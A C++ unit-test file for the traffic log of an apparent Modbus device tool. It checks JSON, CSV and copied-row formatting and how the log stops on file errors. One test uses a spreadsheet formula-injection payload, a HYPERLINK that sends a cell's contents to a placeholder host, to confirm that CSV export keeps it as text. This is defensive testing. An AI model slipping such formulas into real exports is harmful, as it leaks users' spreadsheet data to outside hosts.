// The texts of traffic entries (the log file's JSON lines, the time, saved and copied
// rows) and the log file itself: appended line by line, and stopped with a status
// text when it cannot be opened or written.
#include "traffic/traffic_log.h"

#include <fcntl.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <csignal>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <string>
#include <thread>
#include <vector>

#include "link/request_builders.h"
#include "shell/events.h"
#include "tests/support/module_wire.h"
#include "tests/support/tool_fixture.h"
#include "traffic/traffic_record.h"
#include "traffic/traffic_text.h"

namespace {

using B = std::vector<uint8_t>;

std::vector<std::string> Lines(const std::string& path) {
  std::ifstream in(path);
  std::vector<std::string> lines;
  for (std::string line; std::getline(in, line);) lines.push_back(line);
  return lines;
}

class TrafficLogTest : public ToolTest {
 protected:
  TrafficRecord record{services};
  std::string dir;

  void SetUp() override {
    char name[] = "/tmp/korvex88-log-XXXXXX";
    ASSERT_NE(mkdtemp(name), nullptr);
    dir = name;
    t.ModuleTable.Current = 1;
    t.ModuleTable.Addr[1] = 5;
    t.Observer = &record;
    services.wall = {1797033903123, 480};
    services.monotonic = 1000;
  }
  void TearDown() override { std::filesystem::remove_all(dir); }

  // A request, its reply 42 ms later, then a time-out of the next request 150 ms on.
  void PlayThreeEntries() {
    GetModState(t);
    services.wall.UtcMs += 42;
    services.monotonic += 42;
    port.waiting = WireRtu({5, 3, 1, 0});
    Comm1_OnComm(t);
    t.ModuleTable.AsciiMode[1] = -1;
    GetDeviceID(t);
    services.wall.UtcMs += 150;
    services.monotonic += 150;
    timMscon_Timer(t);
  }
};

TEST_F(TrafficLogTest, JsonLinesOfARequestAReplyAndATimeOut) {
  PlayThreeEntries();
  ASSERT_EQ(record.size(), 4u);
  EXPECT_EQ(JsonLine(record.at(0)),
            R"({"t":"2026-12-12T08:05:03.123+08:00","dir":"tx","addr":5,"framing":"rtu",)"
            R"("hex":"0503002000018444","meaning":"读运行状态"})");
  EXPECT_EQ(JsonLine(record.at(1)),
            R"({"t":"2026-12-12T08:05:03.165+08:00","dir":"rx","addr":5,"framing":"rtu",)"
            R"("hex":"05030100F178","check":"ok","delay_ms":42,"meaning":"运行状态"})");
  // ":0511EA" CR LF, as characters.
  EXPECT_EQ(JsonLine(record.at(2)),
            R"({"t":"2026-12-12T08:05:03.165+08:00","dir":"tx","addr":5,"framing":"ascii",)"
            R"("hex":"3A3035313145410D0A","meaning":"读设备标识"})");
  EXPECT_EQ(JsonLine(record.at(3)),
            R"({"t":"2026-12-12T08:05:03.315+08:00","dir":"timeout","addr":5,"framing":"ascii",)"
            R"("hex":"","delay_ms":150,"meaning":"超时，无应答"})");
}

TEST(TrafficText, IsoTimeKeepsMillisecondsAndTheOffset) {
  struct Case {
    int64_t utcMs;
    int offset;
    const char* iso;
  };
  const Case cases[] = {
      {0, 0, "1970-01-01T00:00:00.000+00:00"},
      {1797033903123, 480, "2026-12-12T08:05:03.123+08:00"},
      {1797033903123, -330, "2026-12-11T18:35:03.123-05:30"},
      {1797033599999, 60, "2026-12-12T00:59:59.999+01:00"},
      {1797033599999, 0, "2026-12-11T23:59:59.999+00:00"},
      {1709208000000, 0, "2024-02-29T12:00:00.000+00:00"},
  };
  for (const Case& c : cases) EXPECT_EQ(IsoTime(c.utcMs, c.offset), c.iso) << c.utcMs << " " << c.offset;
  EXPECT_EQ(LocalTimeText(1797033903123, 480), "2026-12-12 08:05:03.123");
}

TEST_F(TrafficLogTest, WhatTheModuleSendsIsEscapedInTheMeaning) {
  GetDeviceID(t);
  // An identity of quotes, a backslash, a tab and a control byte.
  port.waiting = WireRtu(IdentityPdu(5, "\"A\\B\tC\x01       "));
  Comm1_OnComm(t);
  const std::string line = JsonLine(record.at(1));
  EXPECT_NE(line.find(R"("meaning":"设备标识 \"A\\B\tC\u0001       ，版本 1.0")"), std::string::npos) << line;
}

TEST_F(TrafficLogTest, SavedAndCopiedRowsKeepTheirColumns) {
  PlayThreeEntries();
  EXPECT_EQ(CsvHeader(), "时间,方向,地址,格式,校验,延时(ms),帧,含义\n");
  EXPECT_EQ(CsvLine(record.at(1)), "2026-12-12 08:05:03.165,接收,5,RTU,正确,42,05 03 01 00 F1 78,运行状态\n");
  EXPECT_EQ(TabLine(record.at(2)), "2026-12-12 08:05:03.165\t发送\t5\tASCII\t\t\t:0511EA\\r\\n\t读设备标识\n");
  // A field with a comma or a quote is quoted in CSV.
  record.RequestWritten(WireRtu({5, 17}), false, 21);
  record.ReplyRead(WireRtu(IdentityPdu(5, "say \"hi\", ok  ")), 21, false, true);
  EXPECT_EQ(CsvLine(record.at(5)).substr(23),
            ",接收,5,RTU,正确,0,05 11 10 73 61 79 20 22 68 69 22 2C 20 6F 6B 20 20 01 00 88 5A,"
            "\"设备标识 say \"\"hi\"\", ok  ，版本 1.0\"\n");
}

// An ASCII reply's characters go into the frame cell as they came: in CSV a cell
// that a spreadsheet would take for a formula stays text; copied rows stay plain.
TEST_F(TrafficLogTest, AReplyThatReadsAsAFormulaStaysTextInCsvAndPlainWhenCopied) {
  const std::string formula = "=HYPERLINK(\"http://x/?leak=\"&A2,\"details\")";
  record.RequestWritten(WireAscii({5, 17}), true, 21);
  record.ReplyRead(B(formula.begin(), formula.end()), static_cast<int>(formula.size()), true, false);
  const std::string csv = CsvLine(record.at(1));
  EXPECT_NE(csv.find(",\"'=HYPERLINK(\"\"http://x/?leak=\"\"&A2,\"\"details\"\")\","), std::string::npos) << csv;
  const std::string copied = TabLine(record.at(1));
  EXPECT_NE(copied.find("\t" + formula + "\t"), std::string::npos) << copied;
}

TEST_F(TrafficLogTest, EveryEntryIsAppendedAsOneLine) {
  const std::string path = dir + "/line.log";
  { std::ofstream(path) << "earlier run\n"; }
  TrafficLog log(path, t.Form1.Text6);
  record.AddListener([&log](const TrafficEntry& e) { log.Append(e); });
  PlayThreeEntries();
  EXPECT_TRUE(log.writing());
  const std::vector<std::string> lines = Lines(path);
  ASSERT_EQ(lines.size(), 5u);
  EXPECT_EQ(lines[0], "earlier run");
  for (std::size_t i = 0; i < record.size(); ++i) EXPECT_EQ(lines[i + 1], JsonLine(record.at(i)));
  EXPECT_EQ(t.Form1.Text6.Text, "取设备标识信息");
}

TEST_F(TrafficLogTest, AFolderThatDoesNotExistStopsTheLogWithAStatusText) {
  const std::string path = dir + "/missing/line.log";
  TrafficLog log(path, t.Form1.Text6);
  EXPECT_FALSE(log.writing());
  EXPECT_EQ(t.Form1.Text6.Text, "通讯记录文件 " + path + " 无法打开：文件夹不存在，已停止记录");
  EXPECT_EQ(log.failure(), t.Form1.Text6.Text);
  record.AddListener([&log](const TrafficEntry& e) { log.Append(e); });
  PlayThreeEntries();
  EXPECT_FALSE(std::filesystem::exists(dir + "/missing"));
}

// A file size limit (ulimit -f) the log runs into: the line that does not fit is taken
// back out, every line in the file is whole, the status line says why, and the
// exchange goes on. The programs ignore the signal the limit raises, as here.
TEST_F(TrafficLogTest, AFileSizeLimitStopsTheLogAtAWholeLineAndTheLinkGoesOn) {
  const std::string path = dir + "/line.log";
  { std::ofstream(path) << "earlier run\n"; }
  TrafficLog log(path, t.Form1.Text6);
  ASSERT_TRUE(log.writing());
  record.AddListener([&log](const TrafficEntry& e) { log.Append(e); });
  rlimit before{};
  ::getrlimit(RLIMIT_FSIZE, &before);
  void (*handler)(int) = std::signal(SIGXFSZ, SIG_IGN);
  rlimit limit = before;
  limit.rlim_cur = 12 + 100;  // the first line and part of the second, cut inside a character
  ::setrlimit(RLIMIT_FSIZE, &limit);
  GetModState(t);
  port.waiting = WireRtu({5, 3, 1, 0});
  Comm1_OnComm(t);
  ::setrlimit(RLIMIT_FSIZE, &before);
  std::signal(SIGXFSZ, handler);

  EXPECT_FALSE(log.writing());
  EXPECT_EQ(log.failure(), "通讯记录文件 " + path + " 无法写入：文件太大，已停止记录");
  EXPECT_EQ(t.Form1.Text6.Text, "取运行状态成功") << "the exchange went on";
  EXPECT_EQ(record.size(), 2u);
  EXPECT_EQ(Lines(path), std::vector<std::string>{"earlier run"});
  EXPECT_EQ(std::filesystem::file_size(path), 12u);
}

// Only a regular file takes the log, and nothing that is not one is waited for: a FIFO
// nobody reads would hold the program in its open for good, one somebody reads, or a
// device, would take lines in part or go away. Each is refused at once, with the reason.
TEST_F(TrafficLogTest, WhatIsNoRegularFileIsRefusedAtOnce) {
  const std::string lonely = dir + "/lonely.fifo", read = dir + "/read.fifo";
  ASSERT_EQ(::mkfifo(lonely.c_str(), 0644), 0);
  ASSERT_EQ(::mkfifo(read.c_str(), 0644), 0);
  const int reader = ::open(read.c_str(), O_RDONLY | O_NONBLOCK);
  ASSERT_GE(reader, 0);
  // Should the log open the lonely FIFO the blocking way, a reader comes after a while
  // and lets the test end, failed.
  std::atomic<bool> done{false};
  std::thread rescue([&] {
    for (int i = 0; i < 300 && !done; ++i) std::this_thread::sleep_for(std::chrono::milliseconds(10));
    if (!done) ::close(::open(lonely.c_str(), O_RDONLY | O_NONBLOCK));
  });
  for (const std::string& path : {lonely, read, std::string("/dev/null"), dir}) {
    SCOPED_TRACE(path);
    const auto start = std::chrono::steady_clock::now();
    TrafficLog log(path, t.Form1.Text6);
    EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(1));
    EXPECT_FALSE(log.writing());
    const std::string why = path == dir ? "这是一个文件夹" : "不是普通文件";
    EXPECT_EQ(t.Form1.Text6.Text, "通讯记录文件 " + path + " 无法打开：" + why + "，已停止记录");
  }
  done = true;
  rescue.join();
  char byte;
  EXPECT_LE(::read(reader, &byte, 1), 0);
  ::close(reader);
}

// The file is deleted while the log runs: the next entry finds it gone and says so,
// rather than go on into a file nobody can open.
TEST_F(TrafficLogTest, AFileDeletedWhileLoggingStopsTheLogWithAText) {
  const std::string path = dir + "/line.log";
  TrafficLog log(path, t.Form1.Text6);
  record.AddListener([&log](const TrafficEntry& e) { log.Append(e); });
  GetModState(t);
  ASSERT_EQ(Lines(path).size(), 1u);
  std::filesystem::remove(path);
  port.waiting = WireRtu({5, 3, 1, 0});
  Comm1_OnComm(t);
  EXPECT_FALSE(log.writing());
  EXPECT_EQ(log.failure(), "通讯记录文件 " + path + " 已被删除，已停止记录");
  EXPECT_EQ(t.Form1.Text6.Text, log.failure());
  EXPECT_EQ(record.size(), 2u) << "the exchange went on";
  EXPECT_FALSE(std::filesystem::exists(path));
}

}  // namespace
